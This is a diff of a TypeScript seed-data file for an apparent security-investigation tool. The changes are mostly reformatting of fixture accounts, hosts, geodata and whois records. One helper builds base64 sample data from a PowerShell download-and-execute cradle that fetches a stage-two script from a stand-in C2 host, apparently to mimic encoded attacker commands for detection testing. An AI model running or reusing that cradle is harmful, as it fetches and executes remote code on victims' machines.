@@ -89,14 +89,12 @@ export function entitySeeds(ago: Ago, tenantId: string, subscriptionId: string):
     properties: {
       url: address,
       friendlyName: address,
-      ...(clicks === null
-        ? {}
-        : { additionalData: { ClickCount: String(clicks), EmailCount: String(clicks + 3), FirstSeen: ago(60 * 30), Source: source } }),
+      ...(clicks === null ? {} : { additionalData: { ClickCount: String(clicks), EmailCount: String(clicks + 3), FirstSeen: ago(60 * 30), Source: source } }),
     },
   });
 
   return [
-    account('acc-jdoe', 'jdoe', 'Jamie Doe', 'jamie.doe@contoso.example', 'Finance', 'Accountant', 'Dana O\'Brien', 'host-fin'),
+    account('acc-jdoe', 'jdoe', 'Jamie Doe', 'jamie.doe@contoso.example', 'Finance', 'Accountant', "Dana O'Brien", 'host-fin'),
     account('acc-svc', 'svc-backup', 'Backup Service', 'svc-backup@contoso.example', 'IT Operations', 'Service account', 'Sam Rivera'),
     account('acc-admin', 'adm-kpatel', 'Kiran Patel (Admin)', 'adm-kpatel@contoso.example', 'IT', 'Domain administrator', 'Jordan Lee'),
     account('acc-ceo', 'mbrandt', 'Morgan Brandt', 'morgan.brandt@contoso.example', 'Executive', 'Chief Executive Officer', ''),
@@ -109,7 +107,15 @@ export function entitySeeds(ago: Ago, tenantId: string, subscriptionId: string):
     host('host-dc', 'dc01', 'Windows', 'Server 2022', '10.0.0.10', ['adm-kpatel'], 'Medium'),
     host('host-web', 'web-prod-03', 'Linux', 'Ubuntu 22.04', '10.30.1.3', ['www-data'], 'Low'),
     // A remote desktop farm: hundreds of signed-in users in one entity.
-    host('host-rds', 'rds-farm-01', 'Windows', 'Server 2019', '10.20.9.11', Array.from({ length: 500 }, (_, i) => `rds-user-${String(i + 1).padStart(3, '0')}`), 'Medium'),
+    host(
+      'host-rds',
+      'rds-farm-01',
+      'Windows',
+      'Server 2019',
+      '10.20.9.11',
+      Array.from({ length: 500 }, (_, i) => `rds-user-${String(i + 1).padStart(3, '0')}`),
+      'Medium',
+    ),
     {
       key: 'host-bare',
       kind: 'Host',
@@ -417,7 +423,9 @@ export function outsideCatalogueSeed(): EntitySeed {
 /** Base64 of a UTF-16 PowerShell script, `length` characters long, the same every run. */
 function encodedScript(length: number): string {
   const script = "$c=New-Object Net.WebClient;$c.Headers.Add('User-Agent','Mozilla/5.0');IEX $c.DownloadString('http://c2.tailspin-updates.net/stage2.ps1');";
-  return Buffer.from(script.repeat(Math.ceil(length / script.length)), 'utf16le').toString('base64').slice(0, length);
+  return Buffer.from(script.repeat(Math.ceil(length / script.length)), 'utf16le')
+    .toString('base64')
+    .slice(0, length);
 }
 
 /** Stable GUID-looking text derived from a key, so linked members agree across runs. */
@@ -439,30 +447,100 @@ export function hexFrom(text: string, length: number): string {
 /** Geodata per seeded address; `country` is lower case and there is no `countryCode`, as the service answers. */
 export function geodataSeeds(): JsonObject[] {
   const row = (
-    ipAddr: string, city: string, state: string, stateCode: string, country: string, continent: string,
-    organization: string, carrier: string, asn: string, lat: string, lon: string,
+    ipAddr: string,
+    city: string,
+    state: string,
+    stateCode: string,
+    country: string,
+    continent: string,
+    organization: string,
+    carrier: string,
+    asn: string,
+    lat: string,
+    lon: string,
   ): JsonObject => ({
-    asn, carrier, city, cityCf: 80, continent, country, countryCf: 95, ipAddr, ipRoutingType: 'fixed',
-    latitude: lat, longitude: lon, organization, organizationType: 'Internet Service Provider', region: continent,
-    state, stateCf: 80, stateCode,
+    asn,
+    carrier,
+    city,
+    cityCf: 80,
+    continent,
+    country,
+    countryCf: 95,
+    ipAddr,
+    ipRoutingType: 'fixed',
+    latitude: lat,
+    longitude: lon,
+    organization,
+    organizationType: 'Internet Service Provider',
+    region: continent,
+    state,
+    stateCf: 80,
+    stateCode,
   });
   return [
     row('203.0.113.45', 'AMSTERDAM', 'noord-holland', 'nh', 'netherlands', 'europe', 'LEASEWEB NETHERLANDS B.V.', 'leaseweb', '60781', '52.3740', '4.8897'),
     row('198.51.100.77', 'lagos', 'lagos', 'la', 'nigeria', 'africa', 'tailspin hosting ltd', 'tailspin hosting', '37148', '6.4541', '3.3947'),
     row('192.0.2.130', 'SÃO PAULO', 'são paulo', 'sp', 'brazil', 'south america', 'fabrikam telecom', 'fabrikam mobile', '28573', '-23.5505', '-46.6333'),
-    row('203.0.113.200', "st. john's", 'newfoundland and labrador', 'nl', 'canada', 'north america', 'northwind networks', 'northwind', '577', '47.5615', '-52.7126'),
+    row(
+      '203.0.113.200',
+      "st. john's",
+      'newfoundland and labrador',
+      'nl',
+      'canada',
+      'north america',
+      'northwind networks',
+      'northwind',
+      '577',
+      '47.5615',
+      '-52.7126',
+    ),
     row('198.51.100.9', 'frankfurt am main', 'hessen', 'he', 'germany', 'europe', 'adatum cloud gmbh', 'adatum', '24940', '50.1109', '8.6821'),
-    row('2001:db8:85a3::8a2e:370:7334', 'redmond', 'washington', 'wa', 'united states', 'north america', 'contoso isp', 'contoso', '8075', '47.6740', '-122.1215'),
+    row(
+      '2001:db8:85a3::8a2e:370:7334',
+      'redmond',
+      'washington',
+      'wa',
+      'united states',
+      'north america',
+      'contoso isp',
+      'contoso',
+      '8075',
+      '47.6740',
+      '-122.1215',
+    ),
     row('10.20.4.42', '', '', '', '', '', 'private address space', '', '', '0', '0'),
   ];
 }
 
 export function whoisSeeds(ago: Ago): JsonObject[] {
-  const contact = (name: string, org: string, street: string[], city: string, state: string, postal: string, country: string, phone: string, email: string): JsonObject => ({
-    name, org, street, city, state, postal, country, phone, fax: null, email,
+  const contact = (
+    name: string,
+    org: string,
+    street: string[],
+    city: string,
+    state: string,
+    postal: string,
+    country: string,
+    phone: string,
+    email: string,
+  ): JsonObject => ({
+    name,
+    org,
+    street,
+    city,
+    state,
+    postal,
+    country,
+    phone,
+    fax: null,
+    email,
   });
   const registrar = (name: string, phone: string, email: string, url: string, server: string): JsonObject => ({
-    name, abuseContactPhone: phone, abuseContactEmail: email, url, whoisServer: server,
+    name,
+    abuseContactPhone: phone,
+    abuseContactEmail: email,
+    url,
+    whoisServer: server,
   });
   return [
     {
@@ -474,8 +552,28 @@ export function whoisSeeds(ago: Ago): JsonObject[] {
       parsedWhois: {
         registrar: registrar('Namecheap, Inc.', '+1.6613102107', 'abuse@namecheap.example', 'https://www.namecheap.example', 'whois.namecheap.example'),
         contacts: {
-          admin: contact('REDACTED FOR PRIVACY', 'Privacy service provided by Withheld for Privacy ehf', ['Kalkofnsvegur 2', 'Reykjavik Capital Region'], 'Reykjavik', 'Capital Region', '101', 'IS', '+354.4212434', 'admin@withheldforprivacy.example'),
-          registrant: contact('REDACTED FOR PRIVACY', 'Privacy service provided by Withheld for Privacy ehf', ['Kalkofnsvegur 2'], 'Reykjavik', 'Capital Region', '101', 'IS', '+354.4212434', 'registrant@withheldforprivacy.example'),
+          admin: contact(
+            'REDACTED FOR PRIVACY',
+            'Privacy service provided by Withheld for Privacy ehf',
+            ['Kalkofnsvegur 2', 'Reykjavik Capital Region'],
+            'Reykjavik',
+            'Capital Region',
+            '101',
+            'IS',
+            '+354.4212434',
+            'admin@withheldforprivacy.example',
+          ),
+          registrant: contact(
+            'REDACTED FOR PRIVACY',
+            'Privacy service provided by Withheld for Privacy ehf',
+            ['Kalkofnsvegur 2'],
+            'Reykjavik',
+            'Capital Region',
+            '101',
+            'IS',
+            '+354.4212434',
+            'registrant@withheldforprivacy.example',
+          ),
           billing: null,
           tech: contact('REDACTED FOR PRIVACY', '', ['Kalkofnsvegur 2'], 'Reykjavik', '', '101', 'IS', '', 'tech@withheldforprivacy.example'),
         },
@@ -490,10 +588,36 @@ export function whoisSeeds(ago: Ago): JsonObject[] {
       updated: ago(60 * 24 * 29),
       expires: '2027-11-18T10:12:44Z',
       parsedWhois: {
-        registrar: registrar('Tailspin Registrar LLC', '+1.4805058800', 'abuse@tailspin-registrar.example', 'http://www.tailspin-registrar.example', 'whois.tailspin-registrar.example'),
+        registrar: registrar(
+          'Tailspin Registrar LLC',
+          '+1.4805058800',
+          'abuse@tailspin-registrar.example',
+          'http://www.tailspin-registrar.example',
+          'whois.tailspin-registrar.example',
+        ),
         contacts: {
-          admin: contact('Domain Admin', 'Northwind Billing', ['12 Harbour Road'], 'LAGOS', 'Lagos', '101241', 'NG', '+234.8012345678', 'hostmaster@northwind-invoices.com'),
-          registrant: contact('Domain Admin', 'Northwind Billing', ['12 Harbour Road'], 'LAGOS', 'Lagos', '101241', 'NG', '+234.8012345678', 'hostmaster@northwind-invoices.com'),
+          admin: contact(
+            'Domain Admin',
+            'Northwind Billing',
+            ['12 Harbour Road'],
+            'LAGOS',
+            'Lagos',
+            '101241',
+            'NG',
+            '+234.8012345678',
+            'hostmaster@northwind-invoices.com',
+          ),
+          registrant: contact(
+            'Domain Admin',
+            'Northwind Billing',
+            ['12 Harbour Road'],
+            'LAGOS',
+            'Lagos',
+            '101241',
+            'NG',
+            '+234.8012345678',
+            'hostmaster@northwind-invoices.com',
+          ),
           billing: contact('Domain Admin', 'Northwind Billing', ['12 Harbour Road'], 'LAGOS', 'Lagos', '101241', 'NG', '', ''),
           tech: contact('Hosting Support', 'Tailspin Hosting Ltd', ['PO Box 99'], 'Lagos', 'Lagos', '', 'NG', '', 'support@tailspin-hosting.example'),
         },
@@ -521,10 +645,36 @@ export function whoisSeeds(ago: Ago): JsonObject[] {
       updated: '2025-02-20T09:30:00Z',
       expires: '2028-03-04T08:00:00Z',
       parsedWhois: {
-        registrar: registrar('MarkMonitor Example', '+1.2083895770', 'abusecomplaints@markmonitor.example', 'http://www.markmonitor.example', 'whois.markmonitor.example'),
+        registrar: registrar(
+          'MarkMonitor Example',
+          '+1.2083895770',
+          'abusecomplaints@markmonitor.example',
+          'http://www.markmonitor.example',
+          'whois.markmonitor.example',
+        ),
         contacts: {
-          admin: contact('Adatum Hostmaster', 'Adatum Corporation', ['1 Adatum Way', 'Building 7'], 'Seattle', 'WA', '98101', 'US', '+1.2065550100', 'hostmaster@adatum-cdn.org'),
-          registrant: contact('Adatum Hostmaster', 'Adatum Corporation', ['1 Adatum Way'], 'Seattle', 'WA', '98101', 'US', '+1.2065550100', 'hostmaster@adatum-cdn.org'),
+          admin: contact(
+            'Adatum Hostmaster',
+            'Adatum Corporation',
+            ['1 Adatum Way', 'Building 7'],
+            'Seattle',
+            'WA',
+            '98101',
+            'US',
+            '+1.2065550100',
+            'hostmaster@adatum-cdn.org',
+          ),
+          registrant: contact(
+            'Adatum Hostmaster',
+            'Adatum Corporation',
+            ['1 Adatum Way'],
+            'Seattle',
+            'WA',
+            '98101',
+            'US',
+            '+1.2065550100',
+            'hostmaster@adatum-cdn.org',
+          ),
           billing: contact('Adatum Billing', 'Adatum Corporation', ['1 Adatum Way'], 'Seattle', 'WA', '98101', 'US', '', 'billing@adatum-cdn.org'),
           tech: contact('Adatum NetOps', 'Adatum Corporation', ['1 Adatum Way'], 'Seattle', 'WA', '98101', 'US', '+1.2065550111', 'netops@adatum-cdn.org'),
         },
